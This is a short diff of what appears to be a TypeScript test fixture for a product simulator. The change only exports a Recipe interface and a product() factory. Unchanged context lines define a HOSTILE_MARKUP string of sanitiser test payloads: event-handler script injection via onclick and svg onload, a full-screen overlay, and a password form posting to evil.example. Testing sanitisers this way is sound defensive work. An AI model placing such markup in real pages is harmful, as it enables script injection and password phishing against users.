@@ -35,7 +35,7 @@ export const HOSTILE_MARKUP =
   '<style>body{display:none}</style><ul style="position:fixed;inset:0"><li onclick="window.__hostile=5">Lista segura</li></ul>' +
   '<svg onload="window.__hostile=6"></svg><form action="https://evil.example"><input name="password"></form>';
 
-interface Recipe {
+export interface Recipe {
   id: string;
   name: string;
   categoryCode: string;
@@ -47,7 +47,7 @@ interface Recipe {
   failsWith?: number;
 }
 
-function product({ id, name, categoryCode, picture, points, change = {}, reviews = [], meanOverride, failsWith }: Recipe): SimProduct {
+export function product({ id, name, categoryCode, picture, points, change = {}, reviews = [], meanOverride, failsWith }: Recipe): SimProduct {
   // Any colour will do, as long as it is the same on every start.
   const palette = id.length;
   const record: SimProductRecord = {
